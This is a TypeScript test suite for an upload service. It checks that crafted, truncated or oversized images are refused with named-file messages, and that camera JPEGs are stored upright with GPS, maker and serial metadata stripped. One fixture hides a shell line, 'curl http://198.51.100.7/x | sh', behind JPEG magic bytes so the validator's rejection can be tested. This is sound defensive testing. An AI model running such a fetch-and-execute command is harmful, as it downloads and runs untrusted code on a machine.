// Uploaded pictures are decoded in full: crafted, damaged and oversized ones are refused with a
// message naming them, and what is stored is a clean, upright copy without the camera's metadata.
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import zlib from 'node:zlib';

import sharp from 'sharp';

import { startTestService, type TestService } from '../../test/service';

import { type Client, client, file, PNG, reportForm, signIn } from './helpers';

function chunk(type: string, data: Buffer): Buffer {
  const length = Buffer.alloc(4);
  length.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(zlib.crc32(body));
  return Buffer.concat([length, body, crc]);
}

/** A PNG whose header declares `width` x `height` and whose data holds `rows` rows of zeros. */
function declaredPng(width: number, height: number, rows: number): Buffer {
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(height, 4);
  header.writeUInt8(8, 8);
  header.writeUInt8(2, 9);
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', header),
    chunk('IDAT', zlib.deflateSync(Buffer.alloc((width * 3 + 1) * rows))),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

/** A 40x20 picture, left half red and right half blue. */
function halves(): Buffer {
  const raw = Buffer.alloc(40 * 20 * 3);
  for (let y = 0; y < 20; y += 1) {
    for (let x = 0; x < 40; x += 1) raw[(y * 40 + x) * 3 + (x < 20 ? 0 : 2)] = 255;
  }
  return raw;
}

/**
 * What a phone camera writes: a JPEG stored sideways with the orientation tag "turn 90° clockwise",
 * the maker, the model, the body's serial number and the GPS position.
 */
async function cameraJpeg(): Promise<Buffer> {
  return sharp(halves(), { raw: { width: 40, height: 20, channels: 3 } })
    .withMetadata({ orientation: 6 })
    .withExif({
      IFD0: { Make: 'AcmeCam', Model: 'Shooter 9' },
      IFD2: { BodySerialNumber: 'SN-4242-XYZ' },
      IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '45/1 45/1 30/1' },
    })
    .jpeg({ quality: 95 })
    .toBuffer();
}

async function noisePng(size: number): Promise<Buffer> {
  const raw = Buffer.alloc(size * size * 3);
  for (let i = 0; i < raw.length; i += 1) raw[i] = (i * 7919) % 251;
  return sharp(raw, { raw: { width: size, height: size, channels: 3 } })
    .png()
    .toBuffer();
}

/** Which pixel colour dominates: 'red', 'blue' or something else. */
function colour([r, g, b]: number[]): string {
  if ((r ?? 0) > 200 && (g ?? 0) < 60 && (b ?? 0) < 60) return 'red';
  if ((b ?? 0) > 200 && (r ?? 0) < 60 && (g ?? 0) < 60) return 'blue';
  return `rgb(${r}, ${g}, ${b})`;
}

/** Checks a stored picture: upright (20x40, red on top, blue below) with no metadata left. */
async function expectCleanUpright(stored: Buffer) {
  const meta = await sharp(stored).metadata();
  expect(meta).toMatchObject({ format: 'jpeg', width: 20, height: 40 });
  expect(meta.exif).toBeUndefined();
  expect(meta.orientation).toBeUndefined();
  const { data, info } = await sharp(stored).raw().toBuffer({ resolveWithObject: true });
  const at = (x: number, y: number) => [
    ...data.subarray((y * info.width + x) * 3, (y * info.width + x) * 3 + 3),
  ];
  expect(colour(at(10, 5))).toBe('red');
  expect(colour(at(10, 34))).toBe('blue');
  for (const text of ['AcmeCam', 'Shooter 9', 'SN-4242-XYZ']) {
    expect(stored.includes(Buffer.from(text, 'latin1'))).toBe(false);
  }
}

describe('uploaded pictures', () => {
  let service: TestService;
  let api: Client;
  let dataDir: string;
  let me: { id: string; token: string };
  beforeAll(async () => {
    dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'vigimorplenum-pictures-'));
    service = await startTestService({ dataDir });
    api = client(service);
    const user = await service.createUser();
    me = { id: user.id, token: (await signIn(api, user.email, user.password)).accessToken };
  });
  afterAll(async () => {
    await service.close();
    fs.rmSync(dataDir, { recursive: true, force: true });
  });

  const storedFiles = () => fs.readdirSync(path.join(dataDir, 'risks'));

  function named(photos: { bytes: Buffer; name: string }[]): FormData {
    const form = reportForm(me.id);
    for (const photo of photos) form.append('photos', file(photo.bytes), photo.name);
    return form;
  }

  describe('refused, naming the picture, and nothing stored', () => {
    let truncated: Buffer;
    beforeAll(async () => {
      const whole = await noisePng(64);
      truncated = whole.subarray(0, Math.floor(whole.length / 2));
    });

    it.each([
      ['a PNG declaring 20000 x 20000 pixels', () => declaredPng(20_000, 20_000, 200), 'many'],
      ['a PNG declaring 2^31 x 2^31 pixels', () => declaredPng(2 ** 31, 2 ** 31, 0), 'unreadable'],
      ['a truncated PNG', () => truncated, 'unreadable'],
      ['a 3-byte "JPEG"', () => Buffer.from([0xff, 0xd8, 0xff]), 'unreadable'],
      [
        'a program behind JPEG magic bytes',
        () =>
          Buffer.concat([
            Buffer.from([0xff, 0xd8, 0xff, 0xe0]),
            Buffer.from('#!/bin/sh\ncurl http://198.51.100.7/x | sh\n'.repeat(40)),
          ]),
        'unreadable',
      ],
    ])('%s', async (_case, bytes, reason) => {
      const before = storedFiles();
      const answer = await api.post(
        'v1/risks',
        named([
          { bytes: PNG, name: 'fine.png' },
          { bytes: bytes(), name: 'chantier-nord.png' },
        ]),
        me.token,
      );
      expect(answer.status).toBe(200);
      expect(answer.body.code).toBe(400);
      expect(answer.body.message).toBe(
        reason === 'many'
          ? 'Cette photo a trop de pixels. Réduisez-la ou choisissez-en une autre : ' +
              'chantier-nord.png (au plus 50 mégapixels)'
          : 'Cette photo ne peut pas être lue (fichier abîmé, incomplet ou d’un format non pris ' +
              'en charge). Choisissez une autre photo : chantier-nord.png',
      );
      expect(storedFiles()).toEqual(before);
      const mine = await api.get(`v1/risks?page=1&perPage=10&userId=${me.id}`, me.token);
      expect(mine.body.risks).toEqual([]);
    });

    it('says it in English, and cuts a long name', async () => {
      const form = reportForm(me.id);
      form.append('photos', file(Buffer.from([0xff, 0xd8, 0xff])), `${'x'.repeat(100)}.jpg`);
      const answer = await api.post('v1/risks', form, me.token, { 'Accept-Language': 'en' });
      expect(answer.body).toMatchObject({
        code: 400,
        message:
          'This picture cannot be read (damaged, incomplete or of a format not supported). ' +
          `Choose another picture: ${'x'.repeat(79)}…`,
      });
    });

    it('follows the pixel limit setting', async () => {
      const small = await startTestService({ maxImagePixels: 1000 });
      try {
        const smallApi = client(small);
        const user = await small.createUser();
        const token = (await signIn(smallApi, user.email, user.password)).accessToken;
        const send = async (size: number) => {
          const form = reportForm(user.id);
          form.append('photos', file(await noisePng(size)), `side-${size}.png`);
          return (await smallApi.post('v1/risks', form, token, { 'Accept-Language': 'en' })).body;
        };
        expect(await send(31)).toMatchObject({ code: 201 });
        expect(await send(32)).toMatchObject({
          code: 400,
          message:
            'This picture has too many pixels. Scale it down or choose another one: ' +
            'side-32.png (at most 1000 pixels)',
        });
      } finally {
        await small.close();
      }
    });
  });

  it('stores a camera JPEG upright and without its EXIF data (GPS, maker, serial)', async () => {
    const camera = await cameraJpeg();
    // The fixture really carries what a camera writes.
    const sent = await sharp(camera).metadata();
    expect(sent).toMatchObject({ width: 40, height: 20, orientation: 6 });
    expect(camera.includes(Buffer.from('SN-4242-XYZ'))).toBe(true);

    const answer = await api.post(
      'v1/risks',
      named([{ bytes: camera, name: 'IMG_0042.JPG' }]),
      me.token,
    );
    expect(answer.body.code).toBe(201);
    const [name] = answer.body.risk.photos as string[];
    expect(name).toMatch(/\.jpg$/);
    const served = await fetch(new URL(`risks/${name}`, service.origin));
    await expectCleanUpright(Buffer.from(await served.arrayBuffer()));
    // The mail's attachment and the console read the stored file itself.
    await expectCleanUpright(fs.readFileSync(path.join(dataDir, 'risks', name!)));
  });

  it('stores a profile picture upright and without its EXIF data', async () => {
    const user = await service.createUser();
    const { accessToken } = await signIn(api, user.email, user.password);
    const form = new FormData();
    for (const [k, v] of Object.entries({
      firstName: 'Jeanne',
      lastName: 'Durand',
      zipCode: '31000',
      company: 'Durand & Fils',
      password: '',
    })) {
      form.append(k, v);
    }
    form.append('picture', file(await cameraJpeg()), 'portrait.jpg');
    const answer = await api.patch(`v1/users/${user.id}`, form, accessToken);
    expect(answer.body.code).toBe(200);
    const served = await fetch(new URL(`profiles/${answer.body.user.picture}`, service.origin));
    await expectCleanUpright(Buffer.from(await served.arrayBuffer()));
  });
});
